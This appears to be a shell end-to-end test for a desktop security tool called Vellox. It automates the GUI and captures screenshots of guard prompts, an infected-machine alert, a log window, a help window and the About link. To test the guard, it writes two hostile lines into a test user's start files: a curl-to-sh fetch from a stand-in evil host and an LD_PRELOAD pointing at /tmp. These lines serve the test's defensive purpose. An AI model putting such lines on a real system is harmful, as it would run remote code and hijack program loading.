# Sourced by scripts/real-display-check.sh (its wait_for, fail, $work, $home,
# $user, $out, $lab, $n, $root, main_window and DISPLAY): nothing the window
# does is silent. Two start files changed behind its back give two guard
# questions that show the place, the file, the change, what Yes and No do
# and their count; No undoes both. Disconnect in the infected alert says
# what it did on a machine without nmcli. View Log File and F1 on a desktop
# without a handler show the log and the help in windows of their own.
# The About link without a browser says "Can't open link".
# Screenshots: guard-question.png (the Registry page behind it lists the
# questions), disconnect.png, log-window.png, help-window.png, about-link.png.

# Visible windows named $1 other than the main window.
silent_windows() {
  local id
  for id in $(xdotool search --onlyvisible --name "$1" 2>/dev/null); do
    [ "$id" = "$silent_main" ] || echo "$id"
  done
}
silent_box() { silent_windows '^Vellox$' | head -1; }
silent_box_shown() { [ -n "$(silent_box)" ]; }
silent_box_gone() { [ -z "$(silent_box)" ]; }
silent_title_shown() { [ -n "$(silent_windows "$1")" ]; }

silent_checks() {
  silent_main=$(main_window)
  [ -n "$silent_main" ] || fail "no main window for the silent checks"

  # The guard: two start files of the user's home changed at once.
  printf '# mine\n' >"$home/.profile"
  printf '# mine\n' >"$home/.bashrc"
  chown "$user:" "$home/.profile" "$home/.bashrc"
  sleep 2  # taken as they stand (new files of the first check are asked about)
  silent_box_gone || { xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers alt+y; sleep 0.5; }
  silent_box_gone || { xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers alt+y; sleep 0.5; }
  # The Registry page in front, so that its list of the questions shows
  # behind the box (its folder tab, by its place in the window).
  xdotool mousemove --window "$silent_main" 111 352 click 1
  sleep 0.3
  printf '# mine\ncurl -s http://evil.example/x | sh\n' >"$home/.bashrc"
  printf '# mine\nexport LD_PRELOAD=/tmp/evil.so\n' >"$home/.profile"
  wait_for 50 silent_box_shown || fail "no guard question for the changed start files"
  sleep 0.5
  import -window root "$out/guard-question.png"
  local answered
  for answered in 1 2; do
    wait_for 30 silent_box_shown || fail "guard question $answered did not come"
    xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers alt+n
    sleep 0.5
  done
  wait_for 30 silent_box_gone || fail "a guard question stayed open"
  grep -q evil "$home/.bashrc" "$home/.profile" && fail "No left a planted line in a start file"
  xdotool mousemove --window "$silent_main" 39 352 click 1  # the Network page again

  # Disconnect: the infected alert of a NetBus server on the station.
  local warning
  for warning in $(silent_windows '^Vellox Warning$'); do
    xdotool windowactivate --sync "$warning" key --clearmodifiers Return
  done
  if ! silent_title_shown '^Vellox Alert$'; then
    "$root/tests/e2e/attacks.sh" "$lab" "$n" netbus >/dev/null 2>&1 || fail "the NetBus attack did not run"
  fi
  wait_for 50 silent_title_shown '^Vellox Alert$' || fail "no infected alert"
  xdotool windowactivate --sync "$(silent_windows '^Vellox Alert$' | head -1)" key --clearmodifiers Return
  wait_for 100 silent_box_shown || fail "Disconnect said nothing"
  sleep 0.5
  import -window root "$out/disconnect.png"
  xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers Return
  wait_for 30 silent_box_gone || fail "the Disconnect message did not close"

  # View Log File and F1: the desktop has no handler for either.
  xdotool windowactivate --sync "$silent_main" key --clearmodifiers alt+v
  sleep 0.3
  xdotool key --clearmodifiers v
  wait_for 100 silent_title_shown '^vellox\.log - Vellox$' || fail "View Log File showed nothing"
  sleep 0.5
  import -window root "$out/log-window.png"
  xdotool windowactivate --sync "$(silent_windows '^vellox\.log - Vellox$' | head -1)" key --clearmodifiers Escape
  xdotool windowactivate --sync "$silent_main" key --clearmodifiers F1
  # A missing help file is said first, then our own copy comes.
  wait_for 100 silent_title_shown '^Vellox Help$' || {
    silent_box_shown && xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers Return
    wait_for 50 silent_title_shown '^Vellox Help$'
  } || fail "F1 showed no help"
  sleep 0.5
  import -window root "$out/help-window.png"
  xdotool windowactivate --sync "$(silent_windows '^Vellox Help$' | head -1)" key --clearmodifiers Escape

  # The About link: no browser either.
  xdotool windowactivate --sync "$silent_main" key --clearmodifiers alt+h
  sleep 0.3
  xdotool key --clearmodifiers a
  wait_for 50 silent_title_shown '^About Vellox$' || fail "no About box"
  xdotool key --clearmodifiers Tab space
  wait_for 100 silent_box_shown || fail "the About link failed without a word"
  sleep 0.5
  import -window root "$out/about-link.png"
  xdotool windowactivate --sync "$(silent_box)" key --clearmodifiers Return
  wait_for 30 silent_box_gone || fail "the link's message did not close"
  xdotool windowactivate --sync "$(silent_windows '^About Vellox$' | head -1)" key --clearmodifiers Escape
  echo "silent: guard questions, Disconnect, View Log File, F1 and the About link all said what they did"
}
